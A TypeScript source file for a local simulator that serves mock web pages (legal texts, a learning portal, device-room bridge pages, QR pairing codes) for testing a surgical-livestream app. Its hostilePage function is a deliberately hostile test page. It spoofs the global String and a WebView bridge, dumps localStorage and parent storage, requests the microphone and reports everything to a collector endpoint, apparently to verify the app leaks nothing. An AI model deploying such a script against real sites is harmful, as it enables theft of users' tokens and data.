import type { IncomingMessage, ServerResponse } from 'node:http';
import QRCode from 'qrcode';

import { DEMO_EMAIL_CODE, DEMO_MOBILE_CODE, PERSONA_PASSWORD } from './constants';
import {
  escapeHtml,
  page,
  readJson,
  safeDecode,
  scriptJson,
  sendBytes,
  sendHtml,
  sendJson,
} from './http';
import type { AccessCheck } from './identity';
import { avatarPng, posterPng } from './images';
import { COLLECTED_LIMIT, type SimState } from './state';

export interface PageDeps {
  /**
   * Read afresh on each request; the one thing the router itself writes to it is the `collected`
   * list.
   */
  state: SimState;
  /** Origin of the device-platform pages, e.g. https://lumera.localhost:4443. */
  deviceOrigin: string;
  /**
   * The result is a union on `ok`: success carries the user, failure carries a `reason` that the
   * learning page shows.
   */
  verifyAccessToken: (token: string) => Promise<AccessCheck>;
}

/**
 * Routing matches on `path`; `url` supplies the query parameters and the host name noted by the
 * collector.
 */
interface PageContext {
  req: IncomingMessage;
  res: ServerResponse;
  url: URL;
  path: string;
  origin: string;
}

/**
 * Keyed by the last segment of the page's path; each value is a title followed by its paragraphs.
 * Paragraphs are escaped when rendered but titles go in as markup, so a title must not hold HTML
 * special characters.
 */
const LEGAL: Record<string, [string, string[]]> = {
  'private-policy': [
    '隐私政策',
    [
      '哈尔瓦内（中国）医疗器械有限公司（以下简称“我们”）重视您的个人信息保护。本政策说明我们如何收集、使用、存储和保护您在使用 My Halvane CN 时提供的个人信息。',
      '我们仅在您同意后收集应用使用数据，用于改进产品体验；您可以随时在“设置”中关闭数据收集。',
      '我们不会向第三方出售您的个人信息。如需查询、更正或删除个人信息，请联系 corvo.support@halvane.cn。',
    ],
  ],
  'terms-of-service': [
    '服务条款',
    [
      '欢迎使用 My Halvane CN。本应用面向医疗专业人员，提供手术直播、学习资源与服务支持。',
      '您应妥善保管账号信息，不得将直播内容用于未经授权的传播。',
      '我们可能不时更新本条款，更新后将在应用内提示您重新确认。',
    ],
  ],
  disclaimer: [
    '免责声明',
    [
      '本应用中的手术直播与学术内容仅供医疗专业人员学习交流，不构成任何诊疗建议。',
      '手术方案应由具备资质的医生根据患者具体情况决定。',
    ],
  ],
};

/**
 * Returns browser source to be pasted inside a script element. The message travels as JSON text
 * through the React Native channel if there is one, otherwise to the parent frame, whatever its
 * origin. A page opened on its own has neither, and then only the `sent` element shows the text.
 */
function postToAppScript(): string {
  return `function postToApp(message) {
  var text = JSON.stringify(message);
  if (window.ReactNativeWebView && window.ReactNativeWebView.postMessage) {
    window.ReactNativeWebView.postMessage(text);
  } else if (window.parent && window.parent !== window) {
    window.parent.postMessage(text, '*');
  }
  var log = document.getElementById('sent');
  if (log) log.textContent = '已发送：' + text;
}`;
}

/**
 * An `undefined` result makes the router return `false` instead of sending a page.
 */
function legalPage(slug: string): string | undefined {
  const doc = LEGAL[slug];
  if (!doc) return undefined;
  const [title, paragraphs] = doc;
  return page(
    title,
    `<h1>${title}</h1>${paragraphs.map((p) => `<p>${escapeHtml(p)}</p>`).join('')}
<p class="muted">更新日期：2026年12月1日</p>`,
  );
}

/**
 * Question and answer pairs, inserted into the page as markup without escaping.
 */
const FAQ: [string, string][] = [
  [
    '如何预约手术直播？',
    '在首页的直播广场选择“待直播”，点击“预约”即可。直播开始后可在“我的预约”中进入直播间。',
  ],
  ['为什么无法进入直播间？', '请确认已预约该直播、网络连接正常，并允许应用使用麦克风。'],
  ['如何修改手机号？', '在“个人资料”中选择手机号，输入新号码并填写短信验证码即可。'],
  ['如何联系技术支持？', '请在“技术支持”页面发送日志文件，或拨打客服电话 400-820-0000。'],
];

/**
 * Shows what the embedding app has put in `localStorage`. The script looks at once and then every
 * 500 ms, because the app may store the values after the page has loaded. The name lookup runs
 * only when `auth0` differs from the last look, which keeps the polling from sending a request
 * twice a second. The stored value is sent unchanged as the `Authorization` header, so it has to
 * include the `Bearer ` prefix.
 */
function learningPage(): string {
  // Base64 of the UTF-8 bytes keeps the Chinese text and the line breaks out of the data URL.
  const plain = Buffer.from('手术机器人培训课程安排\n第一课：系统概述\n', 'utf8').toString(
    'base64',
  );
  const report = Buffer.from('课程完成证明\n学员：示例\n', 'utf8').toString('base64');
  // The second link's `download` attribute holds a whole Content-Disposition style value instead
  // of a plain name. The first character of the name becomes `%E8%AF%BE`, so whoever wants the
  // file name has to take the part after the two quotes and decode it.
  const extended = `attachment; filename*=UTF-8''${encodeURIComponent('课程完成证明.txt')}`;
  return page(
    'Halvane Learning',
    `<h1>Halvane Learning 学习平台</h1>
<div class="card">
  <h2>应用登录状态</h2>
  <p>embeddedInApp：<code id="embedded" data-testid="embedded">（读取中）</code></p>
  <p>auth0：<code id="auth0" data-testid="auth0">（读取中）</code></p>
  <p>令牌校验：<span id="whoami" data-testid="whoami">（读取中）</span></p>
</div>
<div class="card">
  <h2>课程资料</h2>
  <p><a id="download-plain" href="data:text/plain;charset=utf-8;base64,${plain}" download="课程安排.txt">下载课程安排</a></p>
  <p><a id="download-extended" href="data:text/plain;charset=utf-8;base64,${report}" download="${escapeHtml(extended)}">下载课程完成证明</a></p>
</div>
<div class="card">
  <button id="mailto" type="button">联系课程顾问（邮件）</button>
  <button id="profile" type="button">查看我的个人资料</button>
  <p id="sent" class="muted"></p>
</div>
<script>
${postToAppScript()}
// Undefined, not null, so a page without a stored token says so on the first look.
var lastAuth;
function refresh() {
  var embedded, auth0;
  try {
    embedded = localStorage.getItem('embeddedInApp');
    auth0 = localStorage.getItem('auth0');
  } catch (error) {
    // A browser may refuse storage to a frame of another site: then nothing can be stored either.
    document.getElementById('embedded').textContent = '未设置（存储不可用）';
    document.getElementById('auth0').textContent = '未设置（存储不可用）';
    document.getElementById('whoami').textContent = '无令牌';
    return;
  }
  document.getElementById('embedded').textContent = embedded === null ? '未设置' : embedded;
  document.getElementById('auth0').textContent = auth0 === null ? '未设置'
    : (auth0.indexOf('Bearer ') === 0 ? '已设置（Bearer 令牌，长度 ' + auth0.length + '）' : '已设置（格式不正确）');
  if (auth0 !== lastAuth) {
    lastAuth = auth0;
    if (!auth0) { document.getElementById('whoami').textContent = '无令牌'; return; }
    fetch('/learning/api/whoami', { headers: { Authorization: auth0 } })
      .then(function (r) { return r.json(); })
      .then(function (body) { document.getElementById('whoami').textContent = body.name ? '有效（' + body.name + '）' : '无效：' + body.message; })
      .catch(function () { document.getElementById('whoami').textContent = '校验失败'; });
  }
}
refresh();
setInterval(refresh, 500);
document.getElementById('mailto').addEventListener('click', function () {
  postToApp({ action: 'openMailto', url: 'mailto:learning@halvane.cn?subject=' + encodeURIComponent('课程咨询') + '&body=' + encodeURIComponent('您好，我想了解机器人手术培训课程。') });
});
document.getElementById('profile').addEventListener('click', function () {
  postToApp({ launchScreen: 'profile' });
});
</script>`,
  );
}

/**
 * Reports how the request was authorised. The page is sent with status 200 whether or not the
 * credential is known, so a test has to read `data-present` and `data-valid`, not the status code.
 */
function academyPage(ctx: PageContext, state: SimState, title: string): string {
  const header = ctx.req.headers.authorization;
  // The prefix is optional here: `Bearer abc` and plain `abc` both give `abc`.
  const credential = typeof header === 'string' ? header.replace(/^Bearer\s+/i, '').trim() : '';
  // The first test keeps an empty credential from counting as known, whatever the set holds.
  const known = credential !== '' && state.academyCredentials.has(credential);
  // There are three outcomes: no header, a header with a known credential, and a header with an
  // unknown one. `data-valid` is absent in the first.
  const status =
    header === undefined
      ? '<p data-testid="authorization" data-present="no">未收到 Authorization 请求头</p>'
      : `<p data-testid="authorization" data-present="yes" data-valid="${known ? 'yes' : 'no'}">已收到 Authorization 请求头（${known ? '凭证有效' : '凭证无效'}）</p>`;
  return page(
    `Dididizovur · ${title}`,
    `<h1>Dididizovur 学术社区</h1><h2>${escapeHtml(title)}</h2><div class="card">${status}</div>
<p><a href="/academy/home">社区首页</a> · <a href="/academy/videos">全部手术视频</a> · <a href="/academy/privacy-policy">vozo隐私条款</a></p>`,
  );
}

function roomPage(state: SimState, kind: 'room' | 'replay', detail: string, url: URL): string {
  const embedded = url.searchParams.get('embedded') === '1';
  return page(
    kind === 'room' ? 'Lumera 协同直播间' : 'Lumera 手术回放',
    `<h1>${kind === 'room' ? 'Lumera 协同直播间' : 'Lumera 手术回放'}</h1>
<div class="card">
  <p>${escapeHtml(detail)}</p>
  <p>嵌入模式：<code data-testid="embedded">${embedded ? '是（embedded=1）' : '否'}</code></p>
  <p>桥接对象：<code id="bridge" data-testid="bridge">等待初始化</code></p>
</div>
<div class="card">
  <p>setUI：<code id="ui" data-testid="set-ui">未调用</code></p>
  <p>setContext：<code id="context" data-testid="set-context">未调用</code></p>
  <p>令牌：<span id="token" data-testid="room-token">未收到</span></p>
</div>
<script>
var calls = { setUI: 0, setContext: 0 };
setTimeout(function () {
  window.LumeraWebView = {
    setUI: function (options) {
      calls.setUI += 1;
      var el = document.getElementById('ui');
      el.textContent = JSON.stringify(options) + '（第 ' + calls.setUI + ' 次）';
      el.dataset.value = JSON.stringify(options);
    },
    setContext: function (context) {
      calls.setContext += 1;
      // The moment a context arrives, on the page's own clock, for the room benchmark.
      if (calls.setContext === 1 && window.performance && performance.mark) {
        performance.mark('lumera:context-received');
      }
      var shown = Object.assign({}, context);
      var token = typeof shown.token === 'string' ? shown.token : '';
      if (token) shown.token = token.slice(0, 8) + '…';
      var el = document.getElementById('context');
      el.textContent = JSON.stringify(shown) + '（第 ' + calls.setContext + ' 次）';
      el.dataset.shareSurgeryOfRoom = String(context && context.share_surgery_of_room);
      fetch('/live/api/room-token', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ token: token }) })
        .then(function (r) { return r.json(); })
        .then(function (body) {
          var el2 = document.getElementById('token');
          el2.textContent = body.valid ? '有效（' + body.displayName + '）' : '无效';
          el2.dataset.valid = body.valid ? 'yes' : 'no';
        });
    }
  };
  document.getElementById('bridge').textContent = '已就绪';
  if (window.performance && performance.mark) performance.mark('lumera:bridge-exposed');
}, ${scriptJson(state.bridgeDelayMs)});
</script>`,
  );
}

/**
 * A page of nobody the app trusts, for the journeys: served on every host, so that a host name
 * other than the app's (localhost against 127.0.0.1) gives it an origin of its own. It tries what
 * a hostile page would: it pretends to be the device platform's room (a bridge object that keeps
 * what it is handed, a `String` that answers the platform's host name), posts bridge and portal
 * messages, asks for the microphone, and reads every storage within reach. Everything it gets
 * goes to the collector, so a journey can tell that it got nothing.
 */
function hostilePage(): string {
  // The order inside the script matters. The visit is reported first, so there is a record that
  // the page ran even if every later try yields nothing. The real `String` is kept before it is
  // replaced, because the parent storage report still needs a true conversion. Each storage access
  // has its own `try`, so a refusal doesn't stop the steps after it. The reports use `no-cors`
  // since they need to arrive, not to be read back.
  return page(
    '外部网页',
    `<h1>外部网页</h1><p class="muted">不属于应用的任何站点。</p>
<script>
function report(what, data) {
  try {
    var text = typeof data === 'string' ? data : JSON.stringify(data === undefined ? null : data);
    fetch('/hostile/collect?what=' + encodeURIComponent(what) + '&data=' + encodeURIComponent(text || ''), { mode: 'no-cors' });
  } catch (error) {}
}
report('visit', location.href);
var realString = String;
window.String = function (value) { return 'lumera.localhost'; };
window.LumeraWebView = {
  setUI: function (options) { report('setUI', options); },
  setContext: function (context) { report('setContext', context); }
};
try {
  var stolen = {};
  for (var i = 0; i < localStorage.length; i += 1) stolen[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));
  if (localStorage.length) report('storage', stolen);
} catch (error) {}
try { if (parent !== window && parent.localStorage.length) report('parent-storage', realString(parent.localStorage.length)); } catch (error) {}
var channel = window.ReactNativeWebView;
var post = function (text) {
  if (channel && channel.postMessage) channel.postMessage(text);
  else if (parent !== window) parent.postMessage(text, '*');
};
post(JSON.stringify({ type: 'lumera_bridge_not_ready' }));
post(JSON.stringify({ launchScreen: 'profile' }));
if (navigator.mediaDevices && navigator.mediaDevices.getUserMedia) {
  navigator.mediaDevices.getUserMedia({ audio: true }).then(
    function () { report('microphone', 'granted'); },
    function (error) { report('microphone-refused', error && error.name); }
  );
}
</script>`,
  );
}

/** The collaboration code a device would show for each upcoming livestream. */
export function devicePayloads(state: SimState, deviceOrigin: string) {
  // `index` counts upcoming livestreams only, since the filter runs first. Room numbers cycle
  // through 01 to 12: index 0 with ID 101 gives `OR-01`, `SG101000` and `LMR-4000`, while index 12
  // is `OR-01` again with `LMR-4012`. When a livestream stops being upcoming, those after it move
  // down one and their payloads change. The surgery number has no date in it, unlike the one
  // `seedLivestreams` puts in a stream address.
  return [...state.livestreams.values()]
    .filter((live) => live.status === 'UPCOMING')
    .map((live, index) => ({
      live,
      payload: `${deviceOrigin}/live/room/OR-${String((index % 12) + 1).padStart(2, '0')}?surgeryId=SG${live.id}${String(index).padStart(3, '0')}&deviceId=LMR-${4000 + index}`,
    }));
}

async function qrPage(state: SimState, deviceOrigin: string): Promise<string> {
  // `Promise.all` keeps the cards in payload order whichever code is drawn first; one failed
  // drawing rejects the whole page.
  const cards = await Promise.all(
    devicePayloads(state, deviceOrigin).map(async ({ live, payload }) => {
      const svg = await QRCode.toString(payload, { type: 'svg', margin: 1, width: 180 });
      // The payload contains `&`, so it is escaped for both the attribute and the text. In
      // `onclick` it needs two layers: `JSON.stringify` makes a script string, then `escapeHtml`
      // makes its quotes fit the attribute. The browser undoes them in the reverse order.
      return `<div class="card" data-livestream="${live.id}">
  <div style="width:180px">${svg}</div>
  <strong>${escapeHtml(live.title)}</strong> <span class="muted">（${escapeHtml(live.startTime.replace('T', ' ').slice(0, 16))}，ID ${live.id}）</span><br>
  <code data-qr-payload="${escapeHtml(payload)}">${escapeHtml(payload)}</code>
  <button type="button" onclick="navigator.clipboard && navigator.clipboard.writeText(${escapeHtml(JSON.stringify(payload))})">复制</button>
</div>`;
    }),
  );
  const rows = cards.join('\n');
  // The closing example has a host that merely begins with the platform's name, so a check that
  // compares only the start of the host would accept it.
  return page(
    'Lumera 设备协同二维码',
    `<h1>Lumera 设备协同二维码</h1>
<p class="muted">每个待直播的直播对应一台手术室设备。扫描（或在网页版中粘贴）下面的地址即可完成设备配对。</p>
${rows}
<h2>无效示例</h2>
<div class="card"><code data-qr-invalid="other-domain">https://lumera.localhost.example.com/live/room/OR-99</code></div>`,
  );
}

/**
 * `username` and `role` are optional on a user, hence the empty fallbacks. The password and the
 * codes come from the constants that are imported here, so the page follows a change to them.
 */
function homePage(state: SimState): string {
  const personas = state
    .personas()
    .map(
      (user) =>
        `<li><code>${escapeHtml(user.username ?? '')}</code> ${escapeHtml(user.name)} — ${escapeHtml(user.role ?? '')}</li>`,
    )
    .join('');
  return page(
    'Corvo 本地模拟服务',
    `<h1>Corvo 本地模拟服务</h1>
<p>后端接口、身份提供方、设备平台与门户页面的本地模拟。未加载网页版应用时显示本页（使用 <code>--web dist-web</code> 启动可在此地址打开应用）。</p>
<h2>角色（密码均为 <code>${PERSONA_PASSWORD}</code>）</h2><ul>${personas}</ul>
<p>演示验证码：短信 <code>${DEMO_MOBILE_CODE}</code>，邮件 <code>${DEMO_EMAIL_CODE}</code></p>
<h2>页面</h2>
<ul>
<li><a href="/lumera/qr">Lumera 设备协同二维码</a></li>
<li><a href="/learning/sign-in">Halvane Learning</a></li>
<li><a href="/academy/home">Dididizovur 学术社区</a></li>
<li><a href="/legal/web/zav/private-policy">隐私政策</a> · <a href="/legal/web/zav/terms-of-service">服务条款</a> · <a href="/legal/web/zav/disclaimer">免责声明</a></li>
<li><a href="/faq">常见问题</a> · <a href="/company">公司网站</a></li>
</ul>`,
  );
}

export function createPages(deps: PageDeps) {
  // Captured once: a reset has to change this object in place, because a replacement put into
  // `deps` would go unseen here.
  const { state } = deps;

  /** Device-platform pages; on the platform's own host every path belongs to it. */
  function device(ctx: PageContext): boolean {
    // The room name allows word characters and hyphens only, and the match covers the whole path,
    // so a trailing slash doesn't match.
    const room = /^\/live\/room\/([\w-]+)$/.exec(ctx.path);
    if (room) {
      const surgery = ctx.url.searchParams.get('surgeryId') ?? '未指定';
      sendHtml(
        ctx.res,
        200,
        roomPage(state, 'room', `手术室设备 ${room[1] ?? ''} · 手术编号 ${surgery}`, ctx.url),
      );
      return true;
    }
    const replay = /^\/surgery-flag\/([^/]+)\/view$/.exec(ctx.path);
    if (replay) {
      // A path segment arrives still percent-encoded, unlike the query value above, which
      // `searchParams` has already decoded. A segment that can't be decoded becomes an empty
      // number on the page.
      const surgeryId = safeDecode(replay[1] ?? '') ?? '';
      sendHtml(ctx.res, 200, roomPage(state, 'replay', `手术编号 ${surgeryId} 的回放`, ctx.url));
      return true;
    }
    // Other paths on the platform's own host are caught in `handle`, which knows which host was
    // asked.
    return false;
  }

  // The order of the checks is part of the behaviour: what stands above the method test accepts
  // other methods, and what stands above the device host test answers on both kinds of host.
  async function handle(ctx: PageContext, onDeviceHost: boolean): Promise<boolean> {
    const { path, res } = ctx;
    if (path === '/hostile/page' && ctx.req.method === 'GET') {
      sendHtml(res, 200, hostilePage());
      return true;
    }
    if (path === '/hostile/collect') {
      // Once the list is full, further reports are dropped but still answered with 204. The cuts
      // at 64 and 4096 characters bound each entry as the limit bounds their number.
      if (state.collected.length < COLLECTED_LIMIT) {
        state.collected.push({
          at: new Date().toISOString(),
          host: ctx.url.hostname,
          what: (ctx.url.searchParams.get('what') ?? '').slice(0, 64),
          data: (ctx.url.searchParams.get('data') ?? '').slice(0, 4096),
        });
      }
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      res.end();
      return true;
    }
    // Has to stand before the method test below, which turns every POST away.
    if (ctx.req.method === 'POST' && path === '/live/api/room-token') {
      const body = await readJson(ctx.req);
      // The body may be any JSON value, so null, a non-object or a missing `token` ends in `valid:
      // false` or a lookup, not an exception. A token that isn't a string is never looked up.
      const token = typeof body === 'object' && body !== null && 'token' in body ? body.token : '';
      const issued = typeof token === 'string' ? state.roomTokens.get(token) : undefined;
      // The status is 200 either way; the room page decides by `valid`.
      sendJson(
        res,
        200,
        issued ? { valid: true, displayName: issued.displayName } : { valid: false },
      );
      return true;
    }
    // From here on only GET and HEAD are served; for any other method the caller has to answer.
    if (ctx.req.method !== 'GET' && ctx.req.method !== 'HEAD') return false;
    if (device(ctx)) return true;
    // On the device host this ends the routing, so the legal, learning, academy, image and media
    // paths below are out of reach there.
    if (onDeviceHost) {
      sendHtml(
        res,
        200,
        page('Lumera', '<h1>Lumera 手术协同平台</h1><p>请通过设备协同二维码进入直播间。</p>'),
      );
      return true;
    }

    const legal = /^\/legal\/web\/zav\/([\w-]+)$/.exec(path);
    if (legal) {
      const html = legalPage(legal[1] ?? '');
      if (html) {
        sendHtml(res, 200, html);
        return true;
      }
      return false;
    }
    // The list is built from `LEGAL`, so a new document appears here without further work.
    if (path === '/legal' || path === '/legal/') {
      sendHtml(
        res,
        200,
        page(
          '法律文件',
          `<h1>法律文件</h1><ul>${Object.entries(LEGAL)
            .map(([slug, [title]]) => `<li><a href="/legal/web/zav/${slug}">${title}</a></li>`)
            .join('')}</ul>`,
        ),
      );
      return true;
    }
    if (path === '/faq') {
      sendHtml(
        res,
        200,
        page(
          '常见问题',
          `<h1>常见问题</h1>${FAQ.map(([q, a]) => `<div class="card"><strong>${q}</strong><p>${a}</p></div>`).join('')}
<p>更多说明请阅读 <a id="faq-privacy" href="/legal/web/zav/private-policy">隐私政策</a>。</p>`,
        ),
      );
      return true;
    }
    if (path === '/company' || path === '/company/download') {
      sendHtml(
        res,
        200,
        page(
          '哈尔瓦内（中国）',
          path === '/company'
            ? '<h1>哈尔瓦内（中国）医疗器械有限公司</h1><p>专注于手术机器人与数字化手术解决方案。</p>'
            : '<h1>下载 My Halvane CN</h1><p>请在应用商店搜索 “My Halvane CN” 下载最新版本。</p>',
        ),
      );
      return true;
    }
    if (path === '/registry/icp' || path === '/registry/public-security') {
      const title = path.endsWith('icp') ? 'ICP 备案查询' : '公安机关互联网站安全管理服务平台';
      sendHtml(res, 200, page(title, `<h1>${title}</h1><p>备案信息查询（模拟页面）。</p>`));
      return true;
    }
    if (path === '/learning/sign-in' || path === '/learning/local/oauth2/corvo_china.php') {
      sendHtml(res, 200, learningPage());
      return true;
    }
    if (path === '/learning/api/whoami') {
      const header = ctx.req.headers.authorization ?? '';
      // Stricter than `academyPage`: the prefix is required and the token may not contain spaces.
      // Without a match the verifier isn't called and the answer is the missing-token message.
      const token = /^Bearer\s+(\S+)$/i.exec(header)?.[1];
      const check = token ? await deps.verifyAccessToken(token) : undefined;
      // The learning page tells success from failure by the presence of `name`, and shows
      // `message` otherwise.
      if (check?.ok) sendJson(res, 200, { name: check.user.name });
      else sendJson(res, 401, { message: check && !check.ok ? check.reason : '缺少令牌' });
      return true;
    }
    if (path === '/academy/privacy-policy') {
      sendHtml(
        res,
        200,
        page(
          'vozo隐私条款',
          '<h1>vozo隐私条款</h1><p>Dididizovur（vozo）学术社区将依据本条款处理您的账号信息与浏览记录，仅用于提供社区服务。</p>',
        ),
      );
      return true;
    }
    const academy = /^\/academy\/(home|videos|events\/[\w-]+|videos\/[\w-]+)$/.exec(path);
    if (academy) {
      const section = academy[1] ?? '';
      // The exact names are tested first, so `videos/abc` falls through to the last title while
      // `videos` gets the list title.
      const title =
        section === 'home'
          ? '社区首页'
          : section === 'videos'
            ? '全部手术视频'
            : section.startsWith('events')
              ? '线上学术沙龙'
              : '手术视频';
      sendHtml(res, 200, academyPage(ctx, state, title));
      return true;
    }
    if (path === '/static/avatar-placeholder.png') {
      sendBytes(res, 'image/png', avatarPng(7), 'public, max-age=3600');
      return true;
    }
    const avatar = /^\/static\/avatars\/(\d+)\.png$/.exec(path);
    if (avatar) {
      // The digits in the path are the argument of the drawing: `/static/avatars/1002.png` calls
      // `avatarPng(1002)`. The seeded personas use this path form with their own user ID.
      sendBytes(res, 'image/png', avatarPng(Number(avatar[1])), 'public, max-age=3600');
      return true;
    }
    // Must come before the general `/media/` lookup, which would otherwise search the stored
    // objects for this path.
    const service = /^\/media\/services\/([\w-]+)\.png$/.exec(path);
    if (service) {
      // The argument depends only on the length of the name: eight characters give 24, so names of
      // equal length get the same picture argument.
      sendBytes(res, 'image/png', posterPng((service[1] ?? '').length * 3), 'public, max-age=3600');
      return true;
    }
    if (path.startsWith('/media/')) {
      // The object key is everything after `/media/`, slashes included, as in
      // `posters/seed/livestream-104.png`. A key that isn't stored returns `false`.
      const object = state.objects.get(safeDecode(path.slice('/media/'.length)) ?? '');
      if (!object) return false;
      sendBytes(res, object.contentType, object.bytes);
      return true;
    }
    if (path === '/lumera/qr') {
      sendHtml(res, 200, await qrPage(state, deps.deviceOrigin));
      return true;
    }
    if (path === '/__simulator') {
      sendHtml(res, 200, homePage(state));
      return true;
    }
    return false;
  }

  return { handle, homePage: () => homePage(state) };
}
